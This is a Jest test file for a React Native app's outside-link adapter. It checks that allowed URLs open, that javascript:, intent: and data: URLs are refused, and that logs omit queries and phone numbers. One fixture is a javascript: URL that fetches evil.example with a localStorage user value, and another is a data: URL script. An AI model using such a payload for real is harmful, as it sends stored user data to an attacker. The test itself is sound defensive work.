/*
 * Checks the real link adapter on the device side: an address that passes the rules reaches React
 * Native's Linking, and a refused one does not. Linking and the console are replaced by spies, so
 * no link leaves the test and the log lines can be read.
 */
import { Linking } from 'react-native';

// Every test file has the links adapter mocked: this one is about the real one.
const { canOpenURL, openURL } = jest.requireActual<typeof import('./links')>('./links');

describe('outside links on the device', () => {
  let log: jest.SpyInstance;
  beforeEach(() => {
    jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
    jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(true);
    log = jest.spyOn(console, 'log').mockImplementation(() => {});
  });

  it.each([
    ['https://whatsapp.example/send?phone=5215550000000&text='],
    ['tel:+525512345678'],
    ['fb://profile/123456789'],
  ])('hands %s to the device', async (url) => {
    await expect(openURL(url)).resolves.toBe(true);
    expect(Linking.openURL).toHaveBeenCalledWith(url);
    await expect(canOpenURL(url)).resolves.toBe(true);
    expect(Linking.canOpenURL).toHaveBeenCalledWith(url);
  });

  // Each row pairs an address with its logged form: the script loses everything from "?s=" on,
  // while the data address has neither "?" nor "#" and is logged whole.
  it.each([
    ['javascript:fetch("https://evil.example/?s="+localStorage.KovarUsuario)', 'javascript:fetch("https://evil.example/'],
    ['intent://scan/#Intent;scheme=zxing;end', 'intent://scan/'],
    ['data:text/html,<script>alert(1)</script>', 'data:text/html,<script>alert(1)</script>'],
  ])('refuses %s without asking the device, and logs it without its query', async (url, logged) => {
    await expect(openURL(url)).resolves.toBe(false);
    await expect(canOpenURL(url)).resolves.toBe(false);
    expect(Linking.openURL).not.toHaveBeenCalled();
    expect(Linking.canOpenURL).not.toHaveBeenCalled();
    expect(log).toHaveBeenCalledWith('No se pudo abrir el enlace', logged);
  });

  it('logs a page the device cannot open without its address', async () => {
    const url = 'https://whatsapp.example/+525512345678/?text=secreto';
    // The device's error quotes the address, so logging the error would write out the message text
    // and the phone number; the log line must carry the fixed text alone.
    jest.mocked(Linking.openURL).mockRejectedValueOnce(new Error(`Could not open URL '${url}'`));
    await expect(openURL(url)).resolves.toBe(false);
    expect(log).toHaveBeenCalledWith('No se pudo abrir el enlace');
    expect(JSON.stringify(log.mock.calls)).not.toMatch(/secreto|525512345678/);
  });
});
